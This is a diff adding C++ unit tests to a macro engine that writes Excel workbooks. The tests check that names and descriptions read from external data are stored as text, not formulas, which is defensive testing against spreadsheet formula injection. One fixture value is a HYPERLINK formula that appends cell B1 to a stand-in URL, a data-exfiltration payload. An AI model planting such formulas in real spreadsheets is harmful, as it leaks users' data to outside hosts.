@@ -540,6 +540,119 @@ for rng, rules in ws.conditional_formatting._cf_rules.items():
                              "A1:A5 cellIs greaterThan ['10'] FFFF0000 FFFFFF00\n");
 }
 
+// A name, description or particular read from a colleague's location is written as text,
+// whatever its first character, into workbook 0 and into a slot alike, also when the macro
+// passed it through a variable, a function or a format; only a formula the macro itself writes
+// is one. Read back by this program and by another reader.
+TEST_F(MacroWorkbookTest, TextReadFromTheLocationIsNeverAFormula)
+{
+    const std::string link = R"(=HYPERLINK("http://example.invalid/?"&B1,"klik"))";
+    fixture.k1->Naam = link;
+    fixture.k2->Naam = "=1+1";
+    fixture.netwerk->Eigenschappen->Omschrijving = "=2*3";
+    struct Case {
+        const char *Line;
+        int Row;
+        bool Formula;
+    };
+    const Case cases[] = {
+        {"WRITE({wb}, 1, 1, 1, CIRCUIT('=1+1').NAME)", 1, false},
+        {"WRITE({wb}, 1, 2, 1, n)", 2, false},
+        {"WRITE({wb}, 1, 3, 1, UPPERCASE(CIRCUIT('=1+1').NAME))", 3, false},
+        {"WRITE({wb}, 1, 4, 1, CONCAT2STR(CIRCUIT('=1+1').NAME, '+1'))", 4, false},
+        {"WRITE({wb}, 1, 5, 1, LOCATION.DESCRIPTION)", 5, false},
+        {"WRITE({wb}, 1, 6, 1, CIRCUIT('=1+1').NAME:8)", 6, false},
+        {"WRITE({wb}, 1, 7, 1, m)", 7, false},
+        {"WRITE({wb}, 1, 13, 1, p)", 13, false},
+        {"WRITE({wb}, 1, 14, 1, CONCAT2STR(q, ''))", 14, false},
+        {"WRITE({wb}, 1, 8, 1, '=SUM(C1:C2)')", 8, true},
+        {"WRITE({wb}, 1, 9, 1, CONCAT2STR('=C', '1'))", 9, true},
+        {"WRITE({wb}, 1, 10, 1, f)", 10, true},
+    };
+    testutil::WriteFile(m_dir.File("regels.txt"), "=3*3;=4*4\n");
+    for (const char *wb : {"0", "1"}) {
+        SCOPED_TRACE(wb);
+        TStringList lines{"OPEN(1, '{dir}/a.xlsx')",
+                          "SET(rij, 10)",
+                          "FOR(CIRCUIT, c)",
+                          "ADD(rij, 1)",
+                          "WRITE({wb}, 1, rij, 1, c.NAME)",
+                          "END",
+                          "SET(n, CIRCUIT('=1+1').NAME)",
+                          "SET(m, '=')",
+                          "ADD(m, CIRCUIT('=1+1').NAME)",
+                          "SET(f, '=C')",
+                          "ADD(f, 2)",
+                          "TFOPENFORREAD(2, '{dir}/regels.txt', ';')",
+                          "TFREADLN(2, p, q)",
+                          "TFCLOSE(2)"};
+        for (const Case &c : cases)
+            lines.push_back(c.Line);
+        lines.push_back("CLOSE(1)");
+        for (std::string &line : lines)
+            if (const std::size_t at = line.find("{wb}"); at != std::string::npos)
+                line.replace(at, 4, wb);
+        const Outcome o = Run(lines);
+        EXPECT_TRUE(o.run.empty()) << o.run.front();
+        auto book = XlsxPackage::Open(std::string(wb) == "0" ? Export() : A());
+        for (const Case &c : cases) {
+            SCOPED_TRACE(c.Line);
+            EXPECT_EQ(book->Formula(1, c.Row, 1).empty(), !c.Formula);
+            if (!c.Formula) {
+                EXPECT_EQ(book->Cell(1, c.Row, 1).Kind, CellKind::Text);
+            }
+        }
+        // The loop wrote K1 and K2 (K3 is deleted) in rows 11 and 12.
+        EXPECT_EQ(book->Cell(1, 11, 1).Text, link);
+        EXPECT_EQ(book->Formula(1, 11, 1), "");
+        EXPECT_EQ(book->Cell(1, 12, 1).Text, "=1+1");
+        EXPECT_EQ(book->Cell(1, 2, 1).Text, "=1+1");
+        EXPECT_EQ(book->Cell(1, 5, 1).Text, "=2*3");
+        EXPECT_EQ(book->Cell(1, 7, 1).Text, "==1+1");
+        EXPECT_EQ(book->Formula(1, 10, 1), "C2");
+        std::filesystem::remove(Export());
+    }
+
+    if (std::system("/usr/bin/python3 -c 'import openpyxl' 2>/dev/null") != 0)
+        GTEST_SKIP() << "python3-openpyxl is not installed";
+    Run({"FOR(CIRCUIT, c)", "WRITE(0, 1, 1, 1, c.NAME)", "END", "WRITE(0, 1, 2, 1, '=1+2')"});
+    const std::string script = m_dir.File("lees.py");
+    testutil::WriteFile(script, R"(import sys, openpyxl
+ws = openpyxl.load_workbook(sys.argv[1]).worksheets[0]
+for cell in (ws['A1'], ws['A2']):
+    print(cell.data_type, repr(cell.value))
+)");
+    const std::string out = m_dir.File("uit.txt");
+    const std::string command =
+        "/usr/bin/python3 '" + script + "' '" + Export() + "' > '" + out + "' 2>&1";
+    EXPECT_EQ(std::system(command.c_str()), 0) << ReadFile(out);
+    EXPECT_EQ(ReadFile(out), "s '=1+1'\nf '=1+2'\n");
+}
+
+// A read text kept in a value table stays read text: restored into a variable, or put into a
+// workbook, it is never a formula; the macro's own formulas there still are, also over a cell
+// that held read text before.
+TEST_F(MacroWorkbookTest, ReadTextThroughAValueTableIsNeverAFormula)
+{
+    fixture.k2->Naam = "=1+1";
+    const Outcome o = Run({"OPEN(1, '{dir}/a.xlsx')", "STORE(1, 0, 0, CIRCUIT('=1+1').NAME)",
+                           "STORE(1, 0, 1, '=SUM(A1:A2)')", "STORE(1, 0, 2, CIRCUIT('=1+1'))",
+                           "STORE(1, 0, 3, CIRCUIT('=1+1').NAME)", "STORE(1, 0, 3, '=3*3')",
+                           "RESTORE(1, 0, 0, r)", "WRITE(1, 2, 5, 1, r)", "RESTORE(1, 0, 1, f)",
+                           "WRITE(1, 2, 6, 1, f)", "PUT(1, 0, 0, 0, 3, 1, 2, 3, 2)", "CLOSE(1)"});
+    EXPECT_TRUE(o.run.empty()) << o.run.front();
+    auto book = XlsxPackage::Open(A());
+    EXPECT_EQ(book->Cell(2, 3, 2).Kind, CellKind::Text);
+    EXPECT_EQ(book->Cell(2, 3, 2).Text, "=1+1");
+    EXPECT_EQ(book->Formula(2, 3, 2), "");
+    EXPECT_EQ(book->Formula(2, 3, 3), "SUM(A1:A2)");
+    EXPECT_EQ(book->Formula(2, 3, 4), "");
+    EXPECT_EQ(book->Formula(2, 3, 5), "3*3");
+    EXPECT_EQ(book->Cell(2, 5, 1).Kind, CellKind::Text);
+    EXPECT_EQ(book->Cell(2, 5, 1).Text, "=1+1");
+    EXPECT_EQ(book->Formula(2, 6, 1), "SUM(A1:A2)");
+}
+
 TEST_F(MacroWorkbookTest, CopyIntoWorkbook0)
 {
     const Outcome o = Run({"OPEN(1, '{dir}/a.xlsx')", "WRITE(0, 2, 2, 2, 'weg')",
